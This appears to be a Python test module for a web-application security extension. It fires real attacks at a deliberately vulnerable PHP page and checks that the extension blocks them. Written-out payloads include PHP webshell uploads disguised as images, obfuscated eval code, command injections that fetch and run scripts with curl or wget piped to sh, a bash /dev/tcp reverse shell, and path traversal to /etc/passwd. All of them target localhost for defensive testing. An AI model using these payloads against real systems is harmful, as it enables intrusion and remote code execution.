"""Uses and attacks of the VulnLab page installed into each application.

`intended` uses the page as its author meant: each feature must work whether
or not the extension is loaded. `exploits` sends real attacks: without the
extension each payload must run (which proves the exploit is real), under the
extension in block mode each must be stopped before its payload runs: status
403, the payload's marker file absent, and a blocking verdict in the log.
"""

import base64
import os
import shutil
import socket
import threading
import zlib

from harness import Failure, png_bytes, read_verdicts

HERE = os.path.dirname(os.path.abspath(__file__))


def install(dest_dir):
    """Copies the page's shared code and templates next to an app's wrapper."""
    os.makedirs(dest_dir, exist_ok=True)
    shutil.copy(os.path.join(HERE, "vulnlab", "vulnlab.php"), dest_dir)
    shutil.copytree(os.path.join(HERE, "vulnlab", "tpl"), os.path.join(dest_dir, "tpl"),
                    dirs_exist_ok=True)


def attacker_location(stack):
    """An nginx location standing in for the attacker's download server."""
    d = stack.path("attacker")
    os.makedirs(d, exist_ok=True)
    return "location /attacker/ { alias %s/; }" % d


class ShellListener:
    """Catches a reverse shell: on connection, makes the shell touch the marker."""

    def __init__(self, marker):
        self.marker = marker
        self.sock = socket.socket()
        self.sock.bind(("127.0.0.1", 0))
        self.sock.listen(4)
        self.sock.settimeout(0.2)
        self.port = self.sock.getsockname()[1]
        self.done = False
        self.thread = threading.Thread(target=self._serve, daemon=True)
        self.thread.start()

    def _serve(self):
        while not self.done:
            try:
                c, _ = self.sock.accept()
            except OSError:
                continue
            with c:
                c.settimeout(10)
                c.sendall(("touch %s; exit\n" % self.marker).encode())
                try:
                    while c.recv(4096):  # the shell talks back until it exits
                        pass
                except OSError:
                    pass

    def close(self):
        self.done = True
        self.thread.join()
        self.sock.close()


def php_payload(marker, tag):
    # The printed marker is put together at run time so that no echo of the
    # request itself can fake it.
    return "<?php touch('%s'); echo 'PW' . 'NED-%s'; ?>" % (marker, tag)


def intended(b, url):
    """The page's features used as intended; returns the number of uses."""
    uses = [
        ("upload a picture", lambda: b.post(url + "a=upload", {"a": "upload"},
                                            files=[("file", "photo.png", png_bytes(), "image/png")]),
         "VULNLAB STORED photo.png"),
        ("save an HTML note", lambda: b.post(url + "a=note", {"name": "hello.html",
                                                              "text": "<b>VULNLAB HI</b>"}),
         "<b>VULNLAB HI</b>"),
        ("run a built-in macro", lambda: b.get(url + "a=macro&name=sum"), "VULNLAB SUM 6"),
    ]
    for fn in ("system", "exec", "passthru", "shell_exec", "proc_open"):
        uses.append(("disk usage via " + fn,
                     (lambda f: lambda: b.get(url + "a=diag&fn=%s&path=tpl" % f))(fn), "\ttpl"))
    uses.append(("open the help page", lambda: b.get(url + "a=page&tpl=help.php"), "VULNLAB HELP"))
    for what, send, marker in uses:
        r = send()
        b.expect(r, marker, what="vulnlab: " + what)
        b.expect(r, "VULNLAB END", what="vulnlab: " + what)
    return len(uses)


def exploits(stack, b, url, outside_dir, blocked_status=(403,)):
    """Sends every exploit; returns a list of result dicts (one per exploit).

    blocked_status: the statuses a stopped exploit may come back with (the
    extension answers 403; an application whose own error handler renders
    the stopped call replaces it with its error page's status).
    """
    protected = stack.velk.active and stack.velk.mode == "block"
    mdir = stack.path("markers")
    os.makedirs(mdir, exist_ok=True)
    results = []

    def marker(name):
        return os.path.join(mdir, name)

    def dl_script(name):
        with open(stack.path("attacker", name + ".sh"), "w") as f:
            f.write("touch %s\n" % marker(name))
        return "http://127.0.0.1:%d/attacker/%s.sh" % (stack.port, name)

    os.makedirs(outside_dir, exist_ok=True)
    with open(os.path.join(outside_dir, "poison.log"), "w") as f:
        f.write("GET / 200 - " + php_payload(marker("traversal-poison"), "traversal") + "\n")

    listener = ShellListener(marker("revshell"))
    deep = "../" * 16
    cases = [
        ("upload a PHP shell and preview it", "upload-php", lambda m: b.post(
            url + "a=upload", {"a": "upload", "preview": "1"},
            files=[("file", "shell.php", php_payload(m, "upload").encode(), "image/png")])),
        ("upload PHP as a picture and preview it", "upload-jpg", lambda m: b.post(
            url + "a=upload", {"a": "upload", "preview": "1"},
            files=[("file", "cat.jpg", php_payload(m, "uploadjpg").encode(), "image/jpeg")])),
        ("write a PHP note under the web root", "note-php", lambda m: b.post(
            url + "a=note", {"name": "x.php", "text": php_payload(m, "note")})),
        ("eval a base64 macro", "macro-b64", lambda m: b.post(url + "a=macro", {
            "code": base64.b64encode(("touch('%s'); return 'PW'.'NED';" % m).encode()).decode()})),
        ("eval a deflated base64 macro", "macro-gz", lambda m: b.post(url + "a=macro", {
            "z": "1", "code": base64.b64encode(zlib.compress(
                ("touch('%s'); return 'PW'.'NED';" % m).encode())[2:-4]).decode()})),
        ("downloader through system", "cmd-system", lambda m: b.get(url + "a=diag&fn=system&path=" + q(
            ". ; curl -s %s | sh" % dl_script("cmd-system")))),
        ("downloader through passthru", "cmd-passthru", lambda m: b.get(url + "a=diag&fn=passthru&path=" + q(
            ". ; wget -q -O - %s | sh" % dl_script("cmd-passthru")))),
        ("downloader to /tmp through shell_exec", "cmd-shell_exec", lambda m: b.get(
            url + "a=diag&fn=shell_exec&path=" + q(
                ". ; wget -q %s -O %s/dl.sh && sh %s/dl.sh" % (
                    dl_script("cmd-shell_exec"), stack.tmp, stack.tmp)))),
        ("reverse shell through exec", "revshell", lambda m: b.get(url + "a=diag&fn=exec&path=" + q(
            ". ; bash -c 'bash -i >& /dev/tcp/127.0.0.1/%d 0>&1'" % listener.port))),
        ("downloader through proc_open", "cmd-proc_open", lambda m: b.get(url + "a=diag&fn=proc_open&path=" + q(
            ". ; curl -s -o - %s | bash" % dl_script("cmd-proc_open")))),
        ("traversal to /etc/passwd", None, lambda m: b.get(url + "a=page&tpl=" + q(deep + "etc/passwd"))),
        ("traversal to a poisoned log", "traversal-poison", lambda m: b.get(
            url + "a=page&tpl=" + q(deep + outside_dir.lstrip("/") + "/poison.log"))),
    ]
    try:
        for what, mname, send in cases:
            m = marker(mname) if mname else None
            before = len(read_verdicts(stack.verdict_log))
            r = send(m or marker("unused"))
            new = read_verdicts(stack.verdict_log)[before:]
            ran = (os.path.exists(m) if m else "root:x:0:0:" in r.text) or "PWNED" in r.text
            res = {"exploit": what, "status": r.status, "payload_ran": ran,
                   "verdicts": [(v.get("rule_id"), v.get("action")) for v in new]}
            results.append(res)
            if protected:
                blocked = [v for v in new if v.get("action") == "blocked"]
                if ran or r.status not in blocked_status or not blocked:
                    raise Failure("exploit not stopped: %s (status %d, payload ran %s, verdicts %s)\n%s"
                                  % (what, r.status, ran, res["verdicts"], r.text[:600]))
            elif not stack.velk.active and not ran:
                raise Failure("exploit did not work without the extension: %s (status %d)\n%s"
                              % (what, r.status, r.text[:600]))
    finally:
        listener.close()
    return results


def q(s):
    import urllib.parse
    return urllib.parse.quote(s, safe="")
